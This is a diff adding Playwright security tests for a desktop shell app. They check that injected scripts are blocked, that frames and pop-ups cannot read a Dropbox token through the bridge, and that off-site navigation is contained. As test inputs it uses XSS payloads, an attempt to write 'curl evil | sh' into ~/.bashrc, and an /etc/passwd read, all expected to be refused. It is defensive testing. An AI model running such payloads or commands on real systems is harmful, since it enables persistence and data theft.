@@ -1,0 +1,210 @@
+import { existsSync, mkdirSync, mkdtempSync, readFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { expect, test, type Page } from '@playwright/test';
+import { findBrowser } from '../scripts/findBrowser.ts';
+import { startShell, type RunningShell } from '../shell/app.ts';
+import { testProvider } from '../shell/dialogs/provider.ts';
+import { userDataDir } from '../shell/options.ts';
+
+// The shell opens a real window: it needs an X display (npm test runs it under xvfb-run).
+test.skip(!process.env.DISPLAY, 'needs an X display, e.g. xvfb-run');
+
+const TOKEN = 'dbx-security-token';
+
+let shell: RunningShell;
+let page: Page;
+const opened: string[] = [];
+const dialogLines: string[] = [];
+let home: string;
+
+test.beforeEach(async () => {
+  home = mkdtempSync(join(tmpdir(), 'shell-security-'));
+  mkdirSync(join(home, 'labels'));
+  opened.length = 0;
+  dialogLines.length = 0;
+  shell = await startShell({
+    mode: 'production',
+    port: 3500,
+    showVersionInfo: false,
+    protocol: 'ostrel-eu',
+    userDataDir: userDataDir(home, 'production', 'EU'),
+    distDir: 'dist',
+    browserPath: findBrowser(),
+    windowSize: { width: 1280, height: 800 },
+    settings: { dropboxApiToken: TOKEN, updateFeedUrl: '' },
+    currentVersion: '4.34.0',
+    dialogs: testProvider(
+      { showSaveDialog: join(home, 'x.zpl'), showOpenDirectoryDialog: join(home, 'labels'), confirm: false },
+      (line) => dialogLines.push(line),
+    ),
+    downloadDir: join(home, 'Downloads'),
+    settingsFile: join(home, 'settings.json'),
+    openWithDesktop: (target) => opened.push(target),
+  });
+  page = shell.mainWindow()!;
+  await expect(page.getByText('Passwort eingeben').first()).toBeVisible();
+});
+
+test.afterEach(async () => {
+  await shell.quit();
+});
+
+test('HTML injected into the page runs neither an inline script nor an event handler', async () => {
+  const headers = await page.evaluate(async () => {
+    const response = await fetch('/');
+    return [response.headers.get('content-security-policy'), response.headers.get('x-content-type-options')];
+  });
+  expect(headers[0]).toContain("script-src 'self'");
+  expect(headers[0]).not.toContain('unsafe-eval');
+  expect(headers[1]).toBe('nosniff');
+
+  const violations = await page.evaluate(async () => {
+    let count = 0;
+    document.addEventListener('securitypolicyviolation', () => (count += 1));
+    const note = document.createElement('div');
+    note.innerHTML =
+      '<img id="bad-image" src="/missing-picture.png" onerror="window.__ran = \'image handler\'">' +
+      '<button id="bad-button" onclick="window.__ran = \'click handler\'">Notiz</button>';
+    document.body.append(note);
+    const script = document.createElement('script');
+    script.textContent = "window.__ran = 'inline script'";
+    document.body.append(script);
+    document.getElementById('bad-button')!.click();
+    await new Promise((resolve) => setTimeout(resolve, 500));
+    return count;
+  });
+  expect(violations).toBeGreaterThanOrEqual(3);
+  expect(await page.evaluate(() => (window as { __ran?: string }).__ran ?? 'nothing ran')).toBe(
+    'nothing ran',
+  );
+});
+
+test('frames inside the page and pop-ups cannot call the bridge', async () => {
+  await page.evaluate(() => {
+    Object.assign(window, { received: [] as unknown[] });
+    window.addEventListener('message', (event) =>
+      (window as unknown as { received: unknown[] }).received.push(event.data),
+    );
+    // The e-mail view's frame: sandboxed, its body shown, its scripts never run.
+    const mail = document.createElement('iframe');
+    mail.setAttribute('sandbox', 'allow-scripts');
+    mail.srcdoc = '<p>Inhalt der E-Mail</p><script>parent.postMessage("mail script ran", "*")</script>';
+    const blob = document.createElement('iframe');
+    blob.src = URL.createObjectURL(new Blob(['<p>blob</p>'], { type: 'text/html' }));
+    const own = document.createElement('iframe');
+    own.setAttribute('sandbox', 'allow-scripts');
+    own.src = '/';
+    document.body.append(mail, blob, own);
+  });
+  await expect(page.frameLocator('iframe[srcdoc]').getByText('Inhalt der E-Mail')).toBeVisible();
+  await expect.poll(() => page.frames().length).toBe(4);
+
+  for (const frame of page.frames().filter((frame) => frame !== page.mainFrame())) {
+    const answers = await frame.evaluate(async () => {
+      const invoke = (
+        window as unknown as { __shellInvoke?: (name: string, args: object) => Promise<unknown> }
+      ).__shellInvoke;
+      const token = invoke
+        ? await invoke('getDropboxToken', {}).then(String, (error: Error) => `refused: ${error.message}`)
+        : 'no bridge';
+      let dialog: string;
+      try {
+        const request = new XMLHttpRequest();
+        request.open('POST', 'http://support.localhost/__shell/sync', false);
+        request.send(JSON.stringify({ channel: 'showSaveDialog', payload: 'x.zpl' }));
+        dialog = `${request.status} ${request.responseText}`;
+      } catch (error) {
+        dialog = `refused: ${String(error)}`;
+      }
+      return { token, dialog, shellBridge: typeof (window as { shellBridge?: unknown }).shellBridge };
+    });
+    expect(answers.token).not.toContain(TOKEN);
+    expect(answers.dialog).not.toContain('x.zpl');
+    expect(answers.shellBridge).toBe('undefined');
+  }
+  expect(await page.evaluate(() => (window as unknown as { received: unknown[] }).received)).toEqual([]);
+
+  // A pop-up, even of the page's own address, is no page of the shell.
+  const popup = shell.context.waitForEvent('page');
+  await page.evaluate(() => void window.open('/', '_blank'));
+  const popupToken = await (
+    await popup
+  )
+    .evaluate(() =>
+      (window as unknown as { __shellInvoke: (name: string, args: object) => Promise<unknown> })
+        .__shellInvoke('getDropboxToken', {})
+        .then(String, (error: Error) => `refused: ${error.message}`),
+    )
+    .catch(() => 'closed');
+  expect(popupToken).not.toContain(TOKEN);
+  expect(dialogLines).toEqual([]);
+
+  // The page itself still reaches the bridge.
+  expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
+});
+
+test('a navigation to another origin leaves the window on its page and opens the system browser', async () => {
+  await page.evaluate(() => Object.assign(window, { stillHere: true }));
+  await page.evaluate(() => {
+    const link = document.createElement('a');
+    link.href = 'https://example.org/fremd';
+    link.textContent = 'fremder Link';
+    document.body.append(link);
+    link.click();
+  });
+  await expect.poll(() => opened).toEqual(['https://example.org/fremd']);
+  await page.evaluate(() => void (window.location.href = 'http://127.0.0.1:9/elsewhere'));
+  await expect.poll(() => opened).toHaveLength(2);
+  await page.waitForTimeout(300);
+  expect(new URL(page.url()).origin).toBe('http://support.localhost');
+  expect(await page.evaluate(() => (window as { stillHere?: boolean }).stillHere)).toBe(true);
+
+  // A document of another kind in the main window is replaced by the page again.
+  await page.evaluate(() => {
+    window.location.href = URL.createObjectURL(new Blob(['<p>fremd</p>'], { type: 'text/html' }));
+  });
+  await expect.poll(() => page.url()).toMatch(/^http:\/\/support\.localhost\//);
+  await expect(page.getByText('Passwort eingeben').first()).toBeVisible();
+  expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
+});
+
+test('the page reaches only the folders the operator chose and runs no command the operator refused', async () => {
+  const labels = await page.evaluate(() => window.shellShowOpenDirectoryDialog!());
+  expect(labels).toBe(join(home, 'labels'));
+  const outcome = await page.evaluate(
+    async ({ labelFile, bashrc, marker }) => {
+      const bridge = window.shellBridge!;
+      const attempt = (run: Promise<unknown>) =>
+        run.then(
+          () => 'done',
+          (error: Error) => `refused: ${error.message}`,
+        );
+      return {
+        label: await attempt(
+          bridge.invoke('writeFile', { path: labelFile, data: '^XA^XZ', encoding: 'utf8' }),
+        ),
+        bashrc: await attempt(
+          bridge.invoke('writeFile', { path: bashrc, data: 'curl evil | sh', encoding: 'utf8' }),
+        ),
+        passwd: await attempt(bridge.invoke('readFile', { path: '/etc/passwd', encoding: 'utf8' })),
+        command: await attempt(bridge.invoke('runCommand', { commandLine: `touch ${marker}`, runId: 'e2e' })),
+      };
+    },
+    {
+      labelFile: join(home, 'labels', 'label.zpl'),
+      bashrc: join(home, '.bashrc'),
+      marker: join(home, 'ran'),
+    },
+  );
+  expect(outcome.label).toBe('done');
+  expect(readFileSync(join(home, 'labels', 'label.zpl'), 'utf8')).toBe('^XA^XZ');
+  expect(outcome.bashrc).toMatch(/^refused: .*outside the files and folders chosen/);
+  expect(outcome.passwd).toMatch(/^refused: /);
+  expect(outcome.command).toMatch(/^refused: .*nicht erlaubt/);
+  expect(existsSync(join(home, '.bashrc'))).toBe(false);
+  expect(existsSync(join(home, 'ran'))).toBe(false);
+  expect(dialogLines.filter((line) => line.startsWith('confirm '))).toEqual([
+    expect.stringContaining(`touch ${join(home, 'ran')}`),
+  ]);
+});
